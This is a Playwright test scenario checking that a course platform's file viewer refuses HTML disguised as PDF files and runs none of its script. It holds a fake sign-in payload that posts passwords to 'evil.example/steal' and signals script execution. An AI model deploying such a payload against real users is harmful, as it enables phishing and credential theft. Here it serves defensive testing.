import type { Page } from 'playwright-core';

import { watchPageErrors, type Scenario } from '../harness';
import { check, checkEqual, failOnPageErrors } from '../support/checks';
import { FILE_FAILED, openHomeworkFiles, waitForDrawnPdf, waitOnScreen } from '../support/file-viewer';
import { field, pressAt, settled } from '../support/page';
import { screenshot } from '../support/screenshots';

const HOST = 'https://files.brevian.vn/homework/answers';
/** A sign-in form that would post the password away and tell the app it ran. */
const FAKE_SIGN_IN = '<h1>Đăng nhập</h1><form action="https://evil.example/steal"><input type="password" name="p"></form><script>parent.postMessage("ran", "*")</script>';

/** The frames the page holds besides its own, by address. */
const otherFrames = (page: Page) => page.frames().filter((f) => f !== page.mainFrame()).map((f) => f.url());

const scenario: Scenario = {
  name: 'courses: the file viewer shows a PDF file only as one: a lost file, a data: page, an https page and a loopback page served as HTML under ".pdf" names show the load-failure text and run nothing',
  async run({ page, baseUrl, demo }) {
    const errors = watchPageErrors(page);
    const pdf = Buffer.from(await (await fetch(`${demo.url}/files/homework/worksheet.pdf`)).arrayBuffer());
    const cors = { 'access-control-allow-origin': '*' };
    await page.route(`${HOST}/**`, (route) => {
      const url = route.request().url();
      if (url.endsWith('/worksheet.pdf')) return route.fulfill({ status: 200, contentType: 'application/pdf', headers: cors, body: pdf });
      if (url.endsWith('/lost.pdf')) return route.fulfill({ status: 404, contentType: 'application/pdf', headers: cors, body: '' });
      return route.fulfill({ status: 200, contentType: 'text/html', headers: cors, body: FAKE_SIGN_IN });
    });
    const files = [
      `${HOST}/worksheet.pdf`,
      // A file the host has lost.
      `${HOST}/lost.pdf`,
      `data:text/html,${encodeURIComponent(FAKE_SIGN_IN)}#.pdf`,
      `${HOST}/sign-in.pdf`,
      // The demo service's evaluation page, an HTML page on loopback.
      `${demo.url}/evaluation/sign-in.pdf`,
    ];
    // On every load, before the viewer opens.
    await page.addInitScript(() => {
      window.addEventListener('message', (event) => {
        if (event.data === 'ran') document.body.dataset.ran = '1';
      });
    });
    await openHomeworkFiles(page, baseUrl, files);

    // The worksheet, drawn from the bytes that were checked.
    await waitForDrawnPdf(page, 'the worksheet');

    // Each page of another kind shows the failure text, and no frame of its address.
    for (const [i, url] of files.entries()) {
      if (i === 0) continue;
      await pressAt(page, field(page, 'file-viewer-next'));
      await waitOnScreen(field(page, `file-viewer-page-${i}`).getByText(FILE_FAILED, { exact: true }), `the failure text of file ${i + 1}`);
      check(!otherFrames(page).some((frame) => frame.startsWith(url.slice(0, 30))), `a frame shows file ${i + 1}`);
    }
    await settled(page);
    await screenshot(page, 'file-viewer-not-a-pdf');
    checkEqual(await page.locator('input[type="password"]').count(), 0, 'password fields on the page');
    checkEqual(await page.evaluate(() => document.body.dataset.ran ?? null), null, 'a script of a fake PDF ran');
    checkEqual(otherFrames(page), [], 'frames on the page');
    failOnPageErrors(errors);
  },
};

export default scenario;
